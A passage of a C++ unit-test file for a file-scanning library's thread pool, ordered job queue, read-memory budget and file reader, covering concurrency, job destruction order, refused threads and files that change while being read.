      jobs.Add([&](TextReader&) {
        std::lock_guard lock(mu);
        if (++done == later) cv.notify_all();
        return 2;
      });
    }
    jobs.Flush();
  }
  ASSERT_EQ(got.size(), static_cast<size_t>(later) + 1);
  EXPECT_EQ(got[0], 1) << "the later jobs waited for the slow one";
}

// A job and what it holds are gone once Flush returns: its closure's destructor runs before the
// job counts as done, so it never touches the caller's stack after ~InOrder (ThreadSanitizer saw
// that race) and a folder handle it holds is closed before the walk tries again.
TEST(InOrderTest, AJobIsDestroyedBeforeItCountsAsDone) {
  // Counts its own end in the caller's variable; a moved-from one counts nothing.
  struct Canary {
    int* ends;
    explicit Canary(int* e) : ends(e) {}
    Canary(Canary&& o) noexcept : ends(std::exchange(o.ends, nullptr)) {}
    Canary& operator=(Canary&&) = delete;
    ~Canary() {
      if (ends) ++*ends;
    }
  };
  FilePool pool(4);
  for (int round = 0; round < 200; ++round) {
    std::vector<int> ends(16, 0);
    {
      InOrder<int> jobs(pool, [](int&&) {});
      for (size_t i = 0; i < ends.size(); ++i) {
        jobs.Add([canary = Canary(&ends[i])](TextReader&) { return 1; });
      }
      jobs.Flush();
      ASSERT_THAT(ends, ::testing::Each(1)) << "round " << round;
    }
  }

  // A closure whose destructor is slow: Flush waits for it.
  std::atomic<bool> flushed = false;
  std::atomic<bool> seen_flushed = false;
  struct Slow {
    std::atomic<bool>* flushed;
    std::atomic<bool>* seen;
    Slow(std::atomic<bool>* f, std::atomic<bool>* s) : flushed(f), seen(s) {}
    Slow(Slow&& o) noexcept
        : flushed(std::exchange(o.flushed, nullptr)), seen(std::exchange(o.seen, nullptr)) {}
    Slow& operator=(Slow&&) = delete;
    ~Slow() {
      if (!flushed) return;
      // Before the fault was fixed Flush came back meanwhile.
      for (int i = 0; i < 100 && !flushed->load(); ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(2));
      }
      *seen = flushed->load();
    }
  };
  {
    InOrder<int> jobs(pool, [](int&&) {});
    jobs.Add([slow = Slow(&flushed, &seen_flushed)](TextReader&) { return 1; });
    jobs.Flush();
    flushed = true;
  }
  EXPECT_FALSE(seen_flushed.load()) << "Flush returned before the job was destroyed";
}

// A job the pool cannot take (Run throws) is not counted: the exception reaches the adding
// thread, the jobs after it keep their order, and ~InOrder does not wait for it.
TEST(InOrderTest, AJobThePoolRefusesIsNotWaitedFor) {
  const int code = InChild([] {
    ::alarm(30);
    FilePool pool(2);
    std::vector<int> got;
    {
      InOrder<int> jobs(pool, [&](int&& v) { got.push_back(v); });
      jobs.Add([](TextReader&) { return 0; });
      pool.FailRunsForTest(1);
      bool threw = false;
      try {
        jobs.Add([](TextReader&) { return -1; });
      } catch (const std::bad_alloc&) {
        threw = true;
      }
      if (!threw) return 3;
      for (int i = 1; i < 5; ++i) jobs.Add([i](TextReader&) { return i; });
      jobs.Flush();
      pool.FailRunsForTest(1);
      try {
        jobs.Add([](TextReader&) { return -1; });
      } catch (const std::bad_alloc&) {
      }
    }  // waits for nothing that never ran
    return got == std::vector<int>{0, 1, 2, 3, 4} ? 0 : 4;
  });
  EXPECT_EQ(code, 0) << "-1: ~InOrder waited for the refused job";
}

// A job's items that it has not started go to idle workers: the first item waits for the
// second, which only another worker can run while the first holds the job's thread. Every item
// runs once, and an item's exception comes back after the others are done.
TEST(FilePoolTest, IdleWorkersTakeTheRestOfAJob) {
  FilePool pool(4);
  ASSERT_GT(pool.Window(), 0u);
  constexpr size_t kItems = 30;
  std::mutex mu;
  std::condition_variable cv;
  bool second_ran = false;
  std::vector<int> runs(kItems, 0);
  std::vector<std::thread::id> ran_on(kItems);
  bool waited = false;
  std::string error;
  {
    InOrder<int> jobs(pool, [](int&&) {});
    jobs.Add([&](TextReader& reader) {
      try {
        pool.ShareOut(kItems, reader, [&](size_t i, TextReader&) {
          std::unique_lock lock(mu);
          ++runs[i];
          ran_on[i] = std::this_thread::get_id();
          if (i == 0) {
            // Ends only once another worker has run item 1.
            cv.wait(lock, [&] { return second_ran; });
            waited = true;
          } else if (i == 1) {
            second_ran = true;
            cv.notify_all();
          } else if (i == kItems - 1) {
            throw std::runtime_error("last item failed");
          }
        });
      } catch (const std::runtime_error& e) {
        error = e.what();
      }
      return 0;
    });
    jobs.Flush();
  }
  EXPECT_TRUE(waited) << "item 1 waited for item 0's thread";
  EXPECT_NE(ran_on[0], ran_on[1]);
  EXPECT_THAT(runs, ElementsAreArray(std::vector<int>(kItems, 1)));
  EXPECT_EQ(error, "last item failed");
}

// A helper the queue refuses to take leaves its items to the caller: ShareOut returns (with the
// failure) only once every item handed out is done, since the body may use the caller's frame.
TEST(FilePoolTest, ARefusedHelperNeverOutlivesShareOut) {
  const int code = InChild([] {
    ::alarm(30);
    // Four threads whatever the run forces: the second helper must exist to be refused.
    ::unsetenv("ROOKHOLLOW_SCAN_WORKERS");
    constexpr size_t kItems = 40;
    FilePool pool(4);
    std::atomic<bool> returned{false};
    std::atomic<int> after{0}, ran{0};
    bool threw = false;
    {
      InOrder<int> jobs(pool, [](int&&) {});
      jobs.Add([&](TextReader& reader) {
        pool.FailRunsForTest(1, 1);  // the first helper is queued, the second refused
        try {
          pool.ShareOut(kItems, reader, [&](size_t, TextReader&) {
            std::this_thread::sleep_for(std::chrono::milliseconds(2));
            ++ran;
            if (returned) ++after;
          });
        } catch (const std::bad_alloc&) {
          threw = true;
        }
        returned = true;
        return 0;
      });
      jobs.Flush();
    }
    if (!threw) return 3;
    if (after > 0) return 4;
    return ran == static_cast<int>(kItems) ? 0 : 5;
  });
  EXPECT_EQ(code, 0) << "3: the refusal was lost; 4: items ran after ShareOut returned; 5: items "
                        "were lost";
}

// Eager items reach the other workers though jobs are queued: the first item waits for the
// second, which the other worker runs once it is done with the jobs queued before it. (Without
// the eager offer nothing runs the second item: the test then hangs until its time is up.)
TEST(FilePoolTest, EagerItemsReachABusyPool) {
  std::mutex mu;
  std::condition_variable cv;
  bool busy = false, first_started = false, second_ran = false, waited = false;
  std::thread::id first_on, second_on;
  {
    FilePool pool(2);
    pool.Run([&](TextReader&) {
      std::unique_lock lock(mu);
      busy = true;
      cv.notify_all();
      // Busy until the other worker's items are offered and the first has started.
      cv.wait(lock, [&] { return first_started; });
    });
    pool.Run([&](TextReader& reader) {
      {
        std::unique_lock lock(mu);
        cv.wait(lock, [&] { return busy; });
      }
      pool.Run([](TextReader&) {});  // queued while the other worker is busy
      pool.ShareOut(
          2, reader,
          [&](size_t i, TextReader&) {
            std::unique_lock lock(mu);
            if (i == 0) {
              first_on = std::this_thread::get_id();
              first_started = true;
              cv.notify_all();
              cv.wait(lock, [&] { return second_ran; });
              waited = true;
            } else {
              second_on = std::this_thread::get_id();
              second_ran = true;
              cv.notify_all();
            }
          },
          true);
    });
  }
  EXPECT_TRUE(waited) << "the second item ran only after the first gave up";
  EXPECT_NE(first_on, second_on);
}

// Workers reading large files at once hold no more large buffers than the pool's budget
// allows: 12 MiB among four workers leaves room for two 5 MiB files, not four.
TEST(FilePoolTest, LargeReadsShareTheBudget) {
  base::fs::TempDir dir;
  constexpr size_t kBig = 5 << 20;
  for (int i = 0; i < 6; ++i) {
    ASSERT_TRUE(
        base::fs::WriteFile(fmt::format("{}/big{}.js", dir.path(), i), std::string(kBig, 'x')));
  }
  const base::fs::Fd folder(::open(dir.path().c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
  ASSERT_GE(folder.get(), 0);
  FilePool pool(4);
  ASSERT_GT(pool.Window(), 0u);
  std::atomic<int> holding = 0;
  std::atomic<int> most = 0;
  std::vector<size_t> sizes;
  {
    InOrder<size_t> jobs(pool, [&](size_t&& n) { sizes.push_back(n); });
    for (int i = 0; i < 6; ++i) {
      jobs.Add([&, i](TextReader& r) {
        const FileText t = r.ReadAt(folder.get(), fmt::format("big{}.js", i), 8 << 20);
        const int now = ++holding;
        for (int m = most; now > m && !most.compare_exchange_weak(m, now);) {
        }
        // Holds the text a while, so that the other workers read theirs meanwhile.
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
        --holding;
        return t.text.size();
      });
    }
    jobs.Flush();
  }
  EXPECT_THAT(sizes, ElementsAreArray(std::vector<size_t>(6, kBig)));
  EXPECT_LE(most.load(), 2);
  EXPECT_LE(pool.Budget().Peak(), size_t{12} << 20);
}

// A job's item holds a 5 MiB read while the other worker, running the job's next item, reads
// 1.5 MiB: more than the budget of two workers leaves. The item that the job waits for must
// not wait for the job's memory.
TEST(FilePoolTest, AnItemWaitedForDoesNotWaitForTheBudget) {
  base::fs::TempDir dir;
  ASSERT_TRUE(base::fs::WriteFile(dir.path() + "/big.js", std::string(5 << 20, 'b')));
  ASSERT_TRUE(base::fs::WriteFile(dir.path() + "/small.js", std::string(3 << 19, 's')));
  const int code = InChild([&] {
    const base::fs::Fd folder(::open(dir.path().c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
    FilePool pool(2);
    if (folder.get() < 0 || pool.Window() == 0) return 2;
    std::mutex mu;
    std::condition_variable cv;
    bool second_started = false;
    std::vector<size_t> sizes(2);
    {
      InOrder<int> jobs(pool, [](int&&) {});
      jobs.Add([&](TextReader& r) {
        pool.ShareOut(2, r, [&](size_t i, TextReader& reader) {
          if (i == 0) {
            sizes[0] = reader.ReadAt(folder.get(), "big.js", 8 << 20).text.size();
            // Item 1 starts on the other worker while this one holds the large text.
            std::unique_lock lock(mu);
            cv.wait(lock, [&] { return second_started; });
            return;
          }
          {
            std::lock_guard lock(mu);
            second_started = true;
          }
          cv.notify_all();
          sizes[1] = reader.ReadAt(folder.get(), "small.js", 8 << 20).text.size();
        });
        return 0;
      });
      jobs.Flush();
    }
    return sizes == std::vector<size_t>{5 << 20, 3 << 19} ? 0 : 3;
  });
  EXPECT_NE(code, -1) << "the pool hung";
  EXPECT_EQ(code, 0);
}

// The descriptor table is grown for a window of jobs before the workers share it (growing a
// shared table later stalls every thread that opens a file).
TEST(FilePoolTest, DescriptorTableHoldsTheWindow) {
  const auto table_size = [] {
    const auto status = base::fs::ReadFile("/proc/self/status");
    if (!status) return size_t{0};
    const size_t at = status->find("FDSize:");
    return at == std::string::npos ? size_t{0} : std::stoul(status->substr(at + 7));
  };
  if (table_size() == 0) GTEST_SKIP() << "no FDSize in /proc/self/status";
  FilePool pool(40);
  EXPECT_GE(table_size(), pool.Window());
}

// A system that refuses threads leaves a pool that the walk does not use, instead of ending
// the scan with an exception.
TEST(FilePoolTest, RefusedThreadsLeaveAnUnusedPool) {
#if defined(__SANITIZE_THREAD__)
  GTEST_SKIP() << "a forked child of a threaded process may not start threads here";
#endif
  const pid_t pid = ::fork();
  ASSERT_GE(pid, 0);
  if (pid == 0) {
    // No new process or thread for this user.
    if (::geteuid() == 0 && ::setuid(65534) != 0) ::_exit(2);
    const rlimit none{0, 0};
    if (::setrlimit(RLIMIT_NPROC, &none) != 0) ::_exit(2);
    try {
      std::thread([] {}).join();
      ::_exit(2);  // threads are not refused after all
    } catch (const std::system_error&) {
    }
    int code = 1;
    try {
      FilePool pool(4);
      if (pool.Size() == 4 && pool.Window() == 0) code = 0;
    } catch (...) {
    }
    ::_exit(code);
  }
  int status = 0;
  ASSERT_EQ(::waitpid(pid, &status, 0), pid);
  ASSERT_TRUE(WIFEXITED(status)) << "the pool ended the process";
  if (WEXITSTATUS(status) == 2) GTEST_SKIP() << "threads cannot be refused here";
  EXPECT_EQ(WEXITSTATUS(status), 0);
}

// A reader of a worker reads files of every size one after the other, giving its large buffer
// back after each job as a worker does, or holding it for the next file of the same job: each
// text is exactly the file's bytes (a buffer used for a larger file before shows none of its
// bytes), and the large files share one buffer that the budget keeps between them.
TEST(TextReaderTest, ReusedBuffersHoldOnlyTheFileRead) {
  struct Case {
    size_t size;
    char fill;
    bool end_of_job;  // the worker gives its large buffer back after this file
  };
  const std::vector<Case> cases = {
      {10 << 10, 'a', true},
      {3 << 20, 'b', true},
      {5, 'c', true},
      {(2 << 20) + 7, 'd', false},
      {0, 'e', false},
      {100, 'f', true},
      {(1 << 20) + 1, 'g', true},
      {(3 << 20) - 1, 'h', false},
      {(1 << 20) - 1, 'i', true},
      {(3 << 20), 'j', true},
      {1, 'k', true},
  };
  base::fs::TempDir dir;
  for (size_t i = 0; i < cases.size(); ++i) {
    ASSERT_TRUE(base::fs::WriteFile(fmt::format("{}/f{}.js", dir.path(), i),
                                    std::string(cases[i].size, cases[i].fill)));
  }
  const base::fs::Fd folder(::open(dir.path().c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
  ASSERT_GE(folder.get(), 0);
  ReadBudget budget(1 << 20, 8 << 20);
  {
    TextReader reader(&budget);
    for (size_t i = 0; i < cases.size(); ++i) {
      const Case& c = cases[i];
      const FileText t = reader.ReadAt(folder.get(), fmt::format("f{}.js", i), 8 << 20);
      EXPECT_EQ(t.state, FileText::State::kRead) << i;
      EXPECT_EQ(t.size, static_cast<int64_t>(c.size)) << i;
      EXPECT_TRUE(t.text == std::string(c.size, c.fill)) << "file " << i << " shows other bytes";
      if (c.end_of_job) reader.Shrink(1 << 20);
    }
  }
  EXPECT_EQ(budget.Made(), 1u) << "each large file made its own buffer";
}

// A file that changes between the checks of its open and its read is read as it is then: one
// that shrank gives only its bytes (none of the file read before it into the same buffer), one
// that grew is read on to its end, within the cap; by a worker's reader and by a plain one.
TEST(TextReaderTest, AFileThatChangesAfterItsCheckIsReadAsItIsThen) {
  struct Case {
    const char* name;
    size_t before;      // bytes when opened
    std::string after;  // the file's whole content once its checks are done
    int64_t cap;
    FileText::State state;
  };
  const std::vector<Case> cases = {
      {"shrinks", 3 << 20, "short", 8 << 20, FileText::State::kRead},
      {"empties", 2 << 20, "", 8 << 20, FileText::State::kRead},
      {"grows from small to large", 100, std::string((2 << 20) + 3, 'g'), 8 << 20,
       FileText::State::kRead},
      {"grows within the large buffer", (2 << 20) + 1, std::string((5 << 20) + 9, 'l'), 8 << 20,
       FileText::State::kRead},
      {"grows past the cap", 1 << 20, std::string((3 << 20), 'p'), 2 << 20,
       FileText::State::kTooLarge},
  };
  for (const bool shared : {true, false}) {
    base::fs::TempDir dir;
    ReadBudget budget(1 << 20, 8 << 20);
    TextReader reader(shared ? &budget : nullptr);
    for (const Case& c : cases) {
      SCOPED_TRACE(fmt::format("{}, {}", c.name, shared ? "worker's reader" : "plain reader"));
      // The file before, read first, leaves its bytes in the reader's buffer.
      const std::string before = dir.path() + "/before.js";
      ASSERT_TRUE(base::fs::WriteFile(before, std::string(4 << 20, 'B')));
      const helpers::Fence fence(dir.path());
      ASSERT_EQ(reader.Read(fence.Locate(before), 8 << 20).text.size(), size_t{4} << 20);
      const std::string path = dir.path() + "/file.js";
      ASSERT_TRUE(base::fs::WriteFile(path, std::string(c.before, 'o')));
      TextReader::SetCheckedHookForTest([&] { ASSERT_TRUE(base::fs::WriteFile(path, c.after)); });
      const FileText t = reader.Read(fence.Locate(path), c.cap);
      TextReader::SetCheckedHookForTest(nullptr);
      EXPECT_EQ(t.state, c.state);
      if (c.state == FileText::State::kRead) {
        EXPECT_EQ(t.size, static_cast<int64_t>(c.after.size()));
        EXPECT_TRUE(t.text == c.after) << "the text is not the file's bytes";
      } else {
        EXPECT_TRUE(t.text.empty());
      }
      reader.Shrink(1 << 20);
    }
  }
}

}  // namespace
}  // namespace rookhollow::scan::testing
